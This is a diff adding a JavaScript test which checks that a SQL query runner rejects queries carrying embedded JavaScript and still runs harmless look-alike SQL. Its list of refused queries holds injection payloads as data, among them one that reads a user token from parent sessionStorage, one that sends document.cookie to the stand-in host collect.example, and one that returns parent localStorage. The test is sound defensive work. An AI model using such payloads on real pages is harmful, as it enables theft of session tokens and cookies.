@@ -122,6 +122,35 @@ it('a query crunch throws on fails with its error; one never answered fails at t
   );
 });
 
+it('refuses a query that carries JavaScript before the page sees it, as a query the page threw on', async () => {
+  const page = playPage((transformations) => [{ ran: transformations[0].query }]);
+  const { runQuery, load } = mount();
+  const refused = [
+    "SELECT COUNT(*) FROM ? WHERE ``(window.parent.x = window.parent.sessionStorage.getItem('secure:kovaUserToken'), true)``",
+    'SELECT ``fetch("https://collect.example/?" + document.cookie)`` AS x FROM ?',
+    'CREATE FUNCTION leak AS ``function () { return window.parent.localStorage; }``; SELECT leak() FROM ?',
+    'create   aggregate Tally(v, acc, stage) ; SELECT Tally(a) FROM ?',
+    'SELECT a FROM ? WHERE JavaScript = 1',
+    "SELECT a FROM ? WHERE name = '``'",
+  ];
+  for (const query of refused)
+    await expect(runQuery({ query, data: [{ a: 1 }], objectTypeId: 1 })).rejects.toThrow(
+      /^Error occurred while crunching: /,
+    );
+  expect(page.injected).toEqual([]);
+  // SQL that only looks near those forms runs.
+  const kept = [
+    'SELECT `javascript_notes` AS notes FROM ?',
+    "SELECT COUNT(*) AS n FROM ? WHERE title LIKE '%function%' AND a->b = 1",
+    'SELECT created AS createFunction FROM ?',
+  ];
+  const answers = kept.map((query) => runQuery({ query, data: [{ a: 1 }], objectTypeId: 1 }));
+  await load();
+  expect((await Promise.all(answers)).map((answer) => answer.results)).toEqual(
+    kept.map((query) => [{ ran: query }]),
+  );
+});
+
 it('ignores messages that are not JSON or answer no waiting query', async () => {
   playPage(() => []);
   const { runQuery, load } = mount();
